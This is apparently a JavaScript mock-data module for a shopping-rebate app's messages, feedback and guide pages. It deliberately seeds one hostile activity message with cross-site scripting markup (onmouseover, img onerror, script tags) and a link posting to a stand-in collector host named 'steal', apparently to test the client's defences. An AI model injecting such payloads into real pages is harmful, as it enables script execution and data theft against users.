// The messages of each user by category, the feedback received, and the content sections of the
// messages page, the money-saving guide and the pay page. Messages are made per user from a seed,
// so every start shows the same lists; the feedback lives in the db, so a reset starts it afresh.
import { hashText, mulberry32 } from '../lib/prng.mjs';

const HOUR = 3_600_000;
// The newest message of every list is this old: fixed, so the lists do not move with the clock.
const NEWEST = Date.UTC(2026, 11, 20, 2);

/** Where a hostile message's request-mode link posts: a full address of a host that is not ours. */
export const FOREIGN_REQUEST = 'http://collector.invalid/steal';

const enc = (text) => encodeURIComponent(text);
const link = (url, urlType = 0, param = {}) => JSON.stringify({ url, urlType, param });

const INCOME = ['淘宝订单收益已到账', '京东订单收益已结算', '拼多多订单收益待结算', '团队奖励已到账'];
const ACTIVITY = [
  ['限时秒杀开抢啦', '9.9包邮好物，今晚8点准时开抢', '/pages/tb/limited_second_kill'],
  ['低价好物专场', '全场低至3折，先领券再下单', '/pages/tb/low_price'],
  ['包邮专区上新', '精选好物免运费，点击查看', '/pages/tb/remote_free_shiping'],
];
const SYSTEM = [
  ['账户安全提醒', '请勿将验证码告诉他人，Kivora不会索取您的密码', '/pages/setting/setting'],
  ['收益规则更新', '订单确认收货后次月25日结算，详情见收益页', '/pages/money/profit'],
];

function incomeMessages(origin, rand, n) {
  return Array.from({ length: n }, (_, i) => {
    const yuan = (1 + rand() * 80).toFixed(2);
    return {
      id: 1000 + i,
      createTime: NEWEST - i * 7 * HOUR,
      title: enc(INCOME[i % INCOME.length]),
      itemDesc: enc(`您的订单佣金 ￥${yuan} 已计入账户，继续加油哦`),
      msgDesc: '',
      pic: '',
      param: link('/pages/tb/low_price'),
    };
  });
}

// The first activity message is hostile: markup in its title and body, and a request-mode link
// that posts to another host.
function activityMessages(origin, n) {
  const hostile = {
    id: 2000,
    createTime: NEWEST,
    title: enc('<b onmouseover="alert(1)">双十二狂欢</b>'),
    itemDesc: enc(
      '<img src="x" onerror="window.__hacked=1"><script>window.__hacked=2</script>点击领取&amp;查看',
    ),
    msgDesc: '',
    pic: `${origin}/img/web/static/message/activity-0.png`,
    param: link('/pages/tb/low_price', 0, { ajax: FOREIGN_REQUEST, channel: 'msg' }),
  };
  const rest = Array.from({ length: n - 1 }, (_, k) => {
    const i = k + 1;
    const [title, body, url] = ACTIVITY[i % ACTIVITY.length];
    return {
      id: 2000 + i,
      createTime: NEWEST - i * 11 * HOUR,
      title: enc(`${title}（第${i}期）`),
      itemDesc: '',
      msgDesc: enc(body),
      pic: i % 2 ? `${origin}/img/web/static/message/activity-${i % 4}.png` : '',
      param: link(url),
    };
  });
  return [hostile, ...rest];
}

function systemMessages(rand, n) {
  return Array.from({ length: n }, (_, i) => {
    const [title, body, url] = SYSTEM[i % SYSTEM.length];
    return {
      id: 3000 + i,
      createTime: new Date(NEWEST - i * 26 * HOUR).toISOString().slice(0, 19).replace('T', ' '),
      title: enc(title),
      itemDesc: enc(body),
      msgDesc: '',
      pic: '',
      param: link(url),
    };
  });
}

/** The messages of a user by category: "income", "all" (activities) and "system". */
export function messagesOf(db, userId, origin) {
  db.messages ??= new Map();
  let m = db.messages.get(userId);
  if (!m) {
    const rand = mulberry32(hashText(`messages-${userId}`));
    m = {
      income: incomeMessages(origin, rand, 23),
      all: activityMessages(origin, 14),
      system: systemMessages(rand, 10),
      feedback: [],
    };
    db.messages.set(userId, m);
  }
  return m;
}

export const FEEDBACK_MAX = 500;

/** Keeps a feedback text; the refusal message, or null when it was kept. */
export function keepFeedback(m, content, now) {
  const text = typeof content === 'string' ? content.trim() : '';
  if (!text) return '请输入您的建议！';
  if (text.length > FEEDBACK_MAX) return `建议最多${FEEDBACK_MAX}字`;
  m.feedback.unshift({ content: text, createTime: now });
  return null;
}

const pic = (origin, folder, name) => `${origin}/img/web/static/${folder}/${name}.png`;
const section = (origin, folder, names, extra = {}) =>
  names.map((name, i) => ({
    title: `${name}`,
    pic: pic(origin, folder, name),
    url: '',
    urlType: 0,
    param: {},
    startTime: '2020-01-01 00:00:00',
    endTime: '2099-12-31 23:59:59',
    ...(typeof extra === 'function' ? extra(i) : extra),
  }));

/** The guide's platform tabs with the picture names of their sections. */
export const GUIDE = [
  ['淘宝', ['tb-1', 'tb-2', 'tb-3']],
  ['微信', ['wx-1', 'wx-2']],
  ['京东', ['jd-1', 'jd-2']],
  ['拼多多', ['pdd-1', 'pdd-2']],
];

/** The content records of these pages (banner, guide sections, pay banner). */
export function messageContent(origin) {
  return [
    {
      id: 2201,
      type: 'swiperBanner/pages/message/message',
      title: '消息轮播',
      content: JSON.stringify(
        section(origin, 'message', ['banner-1', 'banner-2'], { url: '/pages/tb/low_price' }),
      ),
    },
    ...GUIDE.map(([tab, names], i) => ({
      id: 2202 + i,
      type: `imageContent/pages/team/savaMoneyTeach?type=${encodeURIComponent(tab)}`,
      title: `省钱攻略-${tab}`,
      content: JSON.stringify(section(origin, 'teach', names)),
    })),
    {
      id: 2210,
      type: 'swiperBanner/pages/buy/pay',
      title: '赞助轮播',
      content: JSON.stringify(section(origin, 'pay', ['sponsor-1'])),
    },
  ];
}
